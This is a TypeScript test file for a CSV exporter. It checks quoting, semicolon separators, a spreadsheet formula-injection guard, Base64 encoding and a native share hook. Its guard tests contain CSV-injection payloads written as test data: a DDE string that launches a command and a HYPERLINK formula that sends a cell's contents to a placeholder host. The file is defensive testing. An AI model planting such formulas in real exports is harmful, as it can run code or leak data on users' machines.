import { test } from 'node:test';
import assert from 'node:assert/strict';
import { b64, bagikanBerkas, csv, lepasJaga } from './csv.ts';

test('csv cells: formula guard, quotes and empties', () => {
  const kasus: [unknown, string][] = [
    ['-5', '"-5"'],
    [-5, '"-5"'],
    ['-x', `"'-x"`],
    ['=SUM(A1)', `"'=SUM(A1)"`],
    ['+62812', `"'+62812"`],
    ['@cmd', `"'@cmd"`],
    ['\tisi', `"'\tisi"`],
    ['-', '"-"'],
    ['a-b=c', '"a-b=c"'],
    ['kata "kutip"', '"kata ""kutip"""'],
    ['=" "', `"'="" """`],
    ['a;b\nc', '"a;b\nc"'],
    [null, '""'],
    [undefined, '""'],
    [0, '"0"'],
    [false, '"false"'],
  ];
  for (const [masuk, harap] of kasus) assert.equal(csv([[masuk]]), '\uFEFF' + harap + '\n', JSON.stringify(masuk));
});

test('csv formula guard: every cell a spreadsheet could run, and only those', () => {
  const jaga: string[] = [
    "-2+3+cmd|' /C calc'!A0",
    '-1+HYPERLINK("https://contoh.test/?"&B2,"Klik")',
    '-5+5',
    '-5,5,5',
    '-1.500.000',
    '-A1',
    '- 5',
    '+5',
    '+62812',
    '=1',
    '=',
    '@SUM(A1)',
    '\tisi',
    '\rcmd',
    '\r=1+1',
    // an apostrophe the writer would add is doubled, so reading takes off exactly one
    "'=1",
    "''-x",
  ];
  for (const v of jaga) assert.equal(csv([[v]]), '\uFEFF"\'' + v.replace(/"/g, '""') + '"\n', JSON.stringify(v));
  const biasa: string[] = ['-5', '-5.5', '12,5', '-12,5', '0', '150000', '-', "'-5", "'abc", 'Budi', 'a=b', '5-3', ' =1', '\n=1', '6281234567890'];
  for (const v of biasa) assert.equal(csv([[v]]), '\uFEFF"' + v.replace(/"/g, '""') + '"\n', JSON.stringify(v));
});

test('lepasJaga takes off exactly what the writer put on', () => {
  const nilai = ["-2+3+cmd|' /C calc'!A0", '\rcmd', '\tisi', '=1', "'=1", "''=1", "'-5", "'", "'abc", '-5', '12,5', '-', 'Budi', '+62'];
  for (const v of nilai) {
    const ditulis = csv([[v]]).slice(2, -2).replace(/""/g, '"');
    assert.equal(lepasJaga(ditulis), v, JSON.stringify(v));
  }
});

test('csv rows: ";" between cells, a line feed after every row', () => {
  assert.equal(csv([['Nama', 'Nominal'], ['Budi', 150000], []]), '\uFEFF"Nama";"Nominal"\n"Budi";"150000"\n\n');
  assert.equal(csv([]), '\uFEFF');
});

function dariB64(s: string): string {
  return Buffer.from(s, 'base64').toString('utf8');
}

test('b64 is standard Base64 of UTF-8, also past one chunk', () => {
  assert.equal(b64(''), '');
  assert.equal(b64('abc'), 'YWJj');
  const teks = ['Rp150.000 · ½ — 😀 Jalan Mawar', csv([['Ñoño', '=1+1']])];
  // multi-byte characters, so chunk borders fall inside a character
  teks.push('é😀a'.repeat(4000));
  for (const t of teks) {
    assert.equal(b64(t), Buffer.from(t, 'utf8').toString('base64'));
    assert.equal(dariB64(b64(t)), t);
  }
  assert.ok(Buffer.byteLength(teks[2], 'utf8') > 8192 * 3);
});

test('bagikanBerkas hands Base64, name and media type to the host', () => {
  const panggil: string[][] = [];
  const g = globalThis as { Native?: unknown };
  const lama = g.Native;
  g.Native = { bagikanBerkas: (...a: string[]) => panggil.push(a) };
  try {
    bagikanBerkas('pelanggan.csv', 'a;b\n');
    bagikanBerkas('data.json', '{}', 'application/json');
  } finally {
    g.Native = lama;
  }
  assert.deepEqual(panggil, [
    [Buffer.from('a;b\n').toString('base64'), 'pelanggan.csv', 'text/csv'],
    [Buffer.from('{}').toString('base64'), 'data.json', 'application/json'],
  ]);
});
